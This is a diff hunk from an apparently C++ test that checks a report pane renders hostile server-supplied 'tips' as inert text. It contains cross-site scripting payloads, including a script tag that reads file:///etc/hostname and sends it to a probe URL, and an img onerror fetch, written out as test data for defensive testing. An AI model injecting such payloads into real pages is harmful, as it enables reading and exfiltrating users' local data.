@@ -31,8 +31,8 @@ TEST(ReportPageInAPane, AHostileTipIsTextAndReachesNothing) {
     // The tip as a hostile server (or anyone on a plain-HTTP path) would send it.
     const std::string probe = server.url("/probe");
     const std::vector<std::string> tips = {
-        "$0$-<script>fetch('file:///etc/hostname').then(r=>r.text()).then(t=>fetch('" + probe +
-            "?'+t));fetch('" + probe + "')</script>",
+        "$0$-<script>fetch('file:///etc/hostname').then(r=>r.text()).then(t=>fetch('" + probe + "?'+t));fetch('" +
+            probe + "')</script>",
         "$$$-<img src=\"file:///etc/hostname\" onerror=\"fetch('" + probe + "-error')\"><img src=\"" + probe +
             "-img\"><b>bold stays</b>",
     };
